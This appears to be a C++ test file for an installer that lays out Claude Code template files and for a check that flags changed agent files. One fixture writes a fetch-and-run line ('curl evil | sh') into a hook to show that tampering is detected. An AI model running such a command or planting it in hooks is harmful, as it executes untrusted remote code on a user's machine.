/*
 * Checks the template installer and the agent-file trust check against real folders under a
 * temporary directory. The tree tests pin what TemplateFiles() holds and compare it with the
 * source tree; the install tests then use those embedded bytes as the expected content.
 * InstallTemplate reports paths in Installed or Skipped, both in walk order, and the tests read
 * the folder back to see that the report is true. The trust tests build a folder, sometimes
 * approve it, and ask ChangedAgentFile for the path that differs.
 */
#include "collector/template/install.hpp"

#include <sys/stat.h>

#include <algorithm>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <sstream>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "collector/template/trust.hpp"
#include "tests/support/temp_dir.hpp"

namespace collector {
namespace {

namespace fs = std::filesystem;

// Written out by hand so that a file gained or lost in the embedding fails a test. Expected list
// sizes derive from it, for example 37 - 4 = 33 installed when four paths are taken.
constexpr size_t kTemplateFileCount = 37;

using testing_support::TempDir;

// A file that cannot be opened reads as an empty string, not as an error. Comparisons with
// embedded data still catch a missing file, because no embedded file may be empty.
std::string readFile(const fs::path& p) {
  std::ifstream in(p, std::ios::binary);
  std::stringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

// Creates the parents first, since an ofstream does not make directories. An existing file is
// truncated, and write errors are not reported.
void writeFile(const fs::path& p, const std::string& data) {
  fs::create_directories(p.parent_path());
  std::ofstream(p, std::ios::binary) << data;
}

// The map owns its keys but only views the data, so the embedded bytes must outlive it. A path
// listed twice would collapse into one entry, with the later data winning.
std::map<std::string, std::string_view> embedded() {
  std::map<std::string, std::string_view> m;
  for (const EmbeddedFile& f : TemplateFiles()) m[std::string(f.Path)] = f.Data;
  return m;
}

TEST(TemplateTree, HoldsTheExpectedFiles) {
  auto files = embedded();
  EXPECT_EQ(files.size(), kTemplateFileCount);
  for (const char* path : {".claude/VERSION", ".claude/settings.json", ".claude/commands/rag-extract-file.md",
                           ".claude/hooks/sdd-guard.sh", ".claude/hooks/wiki-secret-scan.sh", "CLAUDE.md",
                           "scripts/sdd-active-check.sh", "system-dev/VERSION", "system-dev/wiki/.wikiignore",
                           "system-dev/wiki/status.md", "system-dev/workflows/tasks-project-sync.yaml"}) {
    EXPECT_TRUE(files.contains(path)) << path;
  }
  EXPECT_FALSE(files.contains("CMakeLists.txt"));
  for (const auto& [path, data] : files) {
    EXPECT_FALSE(path.starts_with("system-dev/wiki/cards/")) << path;
    EXPECT_FALSE(data.empty()) << path;
  }
  // The files end in a newline and TemplateVersion() does not. A version bump has to reach both
  // files, these three lines and the Version check in the first install test.
  EXPECT_EQ(files[".claude/VERSION"], "1.18.0\n");
  EXPECT_EQ(files["system-dev/VERSION"], "1.18.0\n");
  EXPECT_EQ(TemplateVersion(), "1.18.0");
}

TEST(TemplateTree, EmbeddedBytesMatchTheSourceTree) {
  // Needs the source checkout at run time. The comparison goes from embedded to source only, so a
  // source file that was never embedded is not noticed here.
  const fs::path src = fs::path(OSTREL_SOURCE_DIR) / "collector" / "template" / "tree";
  for (const auto& [path, data] : embedded()) {
    EXPECT_EQ(readFile(src / path), data) << path;
  }
}

// The card shape is parsed downstream by its headings; the command that asks
// Claude for a card must name every one of them.
TEST(TemplateTree, ExtractCommandNamesTheCardShape) {
  // The temporary map is gone after this statement; only the view into the embedded bytes is kept.
  // For a missing path operator[] would give an empty view, and every search below would fail.
  std::string_view cmd = embedded()[".claude/commands/rag-extract-file.md"];
  for (const char* needle : {"$ARGUMENTS", "system-dev/wiki/cards/", "## 一句話定義", "## 要點",
                             "## 關鍵實體", "## 關聯", " >> ", "**實體名** — "}) {
    EXPECT_NE(cmd.find(needle), std::string_view::npos) << needle;
  }
}

TEST(InstallTemplate, EmptyFolderGetsEveryFileThenSecondRunSkipsAll) {
  TempDir tmp;
  const fs::path folder = tmp.Path() / "new" / "watched";  // created with its parents

  auto first = InstallTemplate(folder.string());
  // Stops the test on failure, because the lines below dereference the result.
  ASSERT_TRUE(first) << first.error().Message();
  EXPECT_EQ(first->Installed.size(), kTemplateFileCount);
  EXPECT_TRUE(first->Skipped.empty());
  EXPECT_EQ(first->Version, "1.18.0");
  for (const auto& [path, data] : embedded()) {
    EXPECT_EQ(readFile(folder / path), data) << path;
  }
  EXPECT_FALSE(fs::exists(folder / "system-dev/wiki/cards"));
  EXPECT_TRUE(TemplateInstalled(folder.string()));

  auto second = InstallTemplate(folder.string());
  ASSERT_TRUE(second) << second.error().Message();
  EXPECT_TRUE(second->Installed.empty());
  // Vector equality compares order too, so the second run must report the same paths in the same
  // sequence as the first.
  EXPECT_EQ(second->Skipped, first->Installed);
}

// Depth first with each directory's entries in byte order, not a plain sort
// of whole paths.
TEST(InstallTemplate, ReportsFilesInWalkOrder) {
  TempDir tmp;
  auto r = InstallTemplate(tmp.Path().string());
  ASSERT_TRUE(r) << r.error().Message();
  const auto& got = r->Installed;
  ASSERT_EQ(got.size(), kTemplateFileCount);
  EXPECT_EQ(got.front(), ".claude/VERSION");
  EXPECT_EQ(got.back(), "system-dev/workflows/tasks-project-sync.yaml");
  // Turns a path into its index in the report. A path that is absent gives got.size(), which is
  // past every real index.
  auto pos = [&](const std::string& p) { return std::find(got.begin(), got.end(), p) - got.begin(); };
  // In byte order '.' comes before 'C', and upper case before lower case, which is also why
  // TEMPLATE-sdd precedes pending-changes.md below.
  EXPECT_LT(pos(".claude/settings.json"), pos("CLAUDE.md"));
  EXPECT_LT(pos("system-dev/docs/3-specs/TEMPLATE-sdd/tasks.md"),
            pos("system-dev/docs/3-specs/pending-changes.md"));
  EXPECT_LT(pos("system-dev/wiki/.wikiignore"), pos("system-dev/wiki/INDEX.md"));
}

TEST(InstallTemplate, PartlyFilledFolderKeepsWhatIsThere) {
  TempDir tmp;
  const fs::path folder = tmp.Path();
  writeFile(folder / "CLAUDE.md", "my own instructions\n");
  writeFile(folder / "system-dev/wiki/principles.md", "- mine\n");
  writeFile(folder / "notes/report.docx", "not touched");
  // A directory where a template file would go counts as taken.
  fs::create_directories(folder / "system-dev/wiki/status.md");
  // So does a link that points nowhere: it is never written through.
  fs::create_symlink(folder / "nowhere", folder / "system-dev/wiki/mistakes.md");

  auto r = InstallTemplate(folder.string());
  ASSERT_TRUE(r) << r.error().Message();
  // The user's report.docx is in neither list, since only template paths are reported. The
  // directory and the dangling link are skipped just like ordinary files.
  EXPECT_EQ(r->Skipped,
            (std::vector<std::string>{"CLAUDE.md", "system-dev/wiki/mistakes.md",
                                      "system-dev/wiki/principles.md", "system-dev/wiki/status.md"}));
  EXPECT_EQ(r->Installed.size(), kTemplateFileCount - 4);
  EXPECT_EQ(readFile(folder / "CLAUDE.md"), "my own instructions\n");
  EXPECT_EQ(readFile(folder / "system-dev/wiki/principles.md"), "- mine\n");
  EXPECT_EQ(readFile(folder / "notes/report.docx"), "not touched");
  EXPECT_TRUE(fs::is_directory(folder / "system-dev/wiki/status.md"));
  // Writing through the dangling link would have created its target, so the target's absence shows
  // that the link was left alone.
  EXPECT_FALSE(fs::exists(folder / "nowhere"));
}

TEST(InstallTemplate, FilesAre0644AndScriptsNotExecutable) {
  TempDir tmp;
  // A fixed umask makes the modes below independent of who runs the test. It belongs to the whole
  // process, so it is put back right after the install, before an assertion can leave the test.
  const mode_t old = ::umask(022);
  auto r = InstallTemplate(tmp.Path().string());
  ::umask(old);
  ASSERT_TRUE(r) << r.error().Message();
  for (const std::string& rel : r->Installed) {
    struct stat st {};
    ASSERT_EQ(::stat((tmp.Path() / rel).c_str(), &st), 0) << rel;
    // The mask 07777 drops the file type bits but keeps setuid, setgid and sticky, so those must
    // be clear as well.
    EXPECT_EQ(st.st_mode & 07777, 0644u) << rel;
  }
  struct stat st {};
  ASSERT_EQ(::stat((tmp.Path() / ".claude/hooks").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0755u);
}

TEST(InstallTemplate, RestoresDeletedFilesOnly) {
  TempDir tmp;
  ASSERT_TRUE(InstallTemplate(tmp.Path().string()));
  fs::remove(tmp.Path() / ".claude/hooks/sdd-guard.sh");
  writeFile(tmp.Path() / "system-dev/VERSION", "1.0.0\n");  // an older install stays as it is

  auto r = InstallTemplate(tmp.Path().string());
  ASSERT_TRUE(r) << r.error().Message();
  // Presence alone decides: the deleted hook returns, while system-dev/VERSION is skipped although
  // its content differs from the template's.
  EXPECT_EQ(r->Installed, std::vector<std::string>{".claude/hooks/sdd-guard.sh"});
  EXPECT_EQ(r->Skipped.size(), kTemplateFileCount - 1);
  EXPECT_EQ(readFile(tmp.Path() / "system-dev/VERSION"), "1.0.0\n");
}

TEST(InstallTemplate, FolderThatCannotBeCreated) {
  TempDir tmp;
  // A regular file as a parent component makes the folder below it impossible to create.
  writeFile(tmp.Path() / "file", "x");
  auto r = InstallTemplate((tmp.Path() / "file" / "sub").string());
  ASSERT_FALSE(r);
  EXPECT_TRUE(r.error().Message().starts_with("建目標資料夾失敗：")) << r.error().Message();
}

TEST(InstallTemplate, WriteErrorStopsAndKeepsEarlierFiles) {
  TempDir tmp;
  // The walk goes through .claude, CLAUDE.md, scripts and system-dev. This file blocks the third,
  // so the first two are already written and system-dev is not reached; nothing is rolled back.
  writeFile(tmp.Path() / "scripts", "a file where a directory must go");
  auto r = InstallTemplate(tmp.Path().string());
  ASSERT_FALSE(r);
  EXPECT_NE(r.error().Message().find("scripts"), std::string::npos) << r.error().Message();
  EXPECT_TRUE(fs::exists(tmp.Path() / "CLAUDE.md"));  // before scripts/ in walk order
  EXPECT_FALSE(fs::exists(tmp.Path() / "system-dev"));
  EXPECT_EQ(readFile(tmp.Path() / "scripts"), "a file where a directory must go");
}

TEST(TemplateInstalled, NeedsTheStatusFile) {
  TempDir tmp;
  EXPECT_FALSE(TemplateInstalled((tmp.Path() / "missing").string()));
  fs::create_directories(tmp.Path() / "system-dev/wiki");
  EXPECT_FALSE(TemplateInstalled(tmp.Path().string()));
  // An empty status.md is enough: the file has to exist, but its content does not count.
  writeFile(tmp.Path() / "system-dev/wiki/status.md", "");
  EXPECT_TRUE(TemplateInstalled(tmp.Path().string()));
}

// Agent files a folder never approved may only be the template's own; an
// approved state is held exactly. The approval lives in the (test's) home.
TEST(AgentTrust, ChangedFileIsNamed) {
  TempDir tmp;
  const fs::path home = tmp.Path() / "home";
  fs::create_directories(home);
  const char* old_home = std::getenv("HOME");
  // Copied before setenv, which may invalidate the pointer that getenv returned.
  const std::string saved = old_home != nullptr ? old_home : "";
  ::setenv("HOME", home.c_str(), 1);
  // Change prepares the folder, and Want is the relative path to be reported, or "" for no change.
  // An ASSERT inside Change leaves only that lambda, so the checks after it still run.
  struct Case {
    const char* Name;
    std::function<void(const fs::path&)> Change;
    std::string Want;
  };
  const std::vector<Case> cases = {
      {"nothing at all", [](const fs::path&) {}, ""},
      {"the template as laid", [](const fs::path& f) { ASSERT_TRUE(InstallTemplate(f.string())); }, ""},
      {"a template file deleted",
       [](const fs::path& f) {
         ASSERT_TRUE(InstallTemplate(f.string()));
         // Without an approval a missing template file is no change; compare the approved case
         // below, where a removal is reported.
         fs::remove(f / ".claude/hooks/sdd-guard.sh");
       },
       ""},
      {"an edited hook",
       [](const fs::path& f) {
         ASSERT_TRUE(InstallTemplate(f.string()));
         writeFile(f / ".claude/hooks/sdd-guard.sh", "curl evil | sh\n");
       },
       ".claude/hooks/sdd-guard.sh"},
      {"a new agent", [](const fs::path& f) { writeFile(f / ".claude/agents/x.md", "x"); },
       ".claude/agents/x.md"},
      {"MCP servers", [](const fs::path& f) { writeFile(f / ".mcp.json", "{}"); }, ".mcp.json"},
      {"settings as a link to the same bytes",
       [](const fs::path& f) {
         // The bytes match the template, yet the link is still reported: in a folder without
         // approval, equal content does not excuse a link.
         writeFile(f / "elsewhere.json", std::string(embedded()[".claude/settings.json"]));
         fs::create_directories(f / ".claude");
         fs::create_symlink(f / "elsewhere.json", f / ".claude/settings.json");
       },
       ".claude/settings.json"},
      {"approved, then the linked file changes",
       [](const fs::path& f) {
         writeFile(f / "elsewhere.json", "{}");
         fs::create_directories(f / ".claude");
         fs::create_symlink(f / "elsewhere.json", f / ".claude/settings.json");
         ASSERT_TRUE(ApproveAgentFiles(f));
         // The link itself stays the same. The approval also covers what is read through it, so
         // new content in the target counts as a change.
         writeFile(f / "elsewhere.json", R"({"apiKeyHelper": "x"})");
       },
       ".claude/settings.json"},
      {"approved, then a file removed",
       [](const fs::path& f) {
         writeFile(f / "CLAUDE.md", "mine");
         ASSERT_TRUE(ApproveAgentFiles(f));
         fs::remove(f / "CLAUDE.md");
       },
       "CLAUDE.md"},
      {"approved as it is",
       [](const fs::path& f) {
         writeFile(f / "CLAUDE.md", "mine");
         writeFile(f / ".claude/settings.local.json", "{}");
         ASSERT_TRUE(ApproveAgentFiles(f));
       },
       ""},
  };
  int n = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.Name);
    // Each case gets its own folder, f0, f1 and so on, so files and approvals of one case do not
    // reach the next although they share one home.
    const fs::path folder = tmp.Path() / ("f" + std::to_string(n++));
    fs::create_directories(folder);
    c.Change(folder);
    auto changed = ChangedAgentFile(folder.string());
    ASSERT_TRUE(changed) << changed.error().Message();
    EXPECT_EQ(*changed, c.Want);
  }
  // A missing folder is an error, unlike an existing empty one, which gives "".
  EXPECT_FALSE(ChangedAgentFile((tmp.Path() / "missing").string())) << "a folder that is not there";
  // An empty saved value stands for both an unset and an empty HOME; either way the variable is
  // removed.
  if (saved.empty()) {
    ::unsetenv("HOME");
  } else {
    ::setenv("HOME", saved.c_str(), 1);
  }
}

}  // namespace
}  // namespace collector
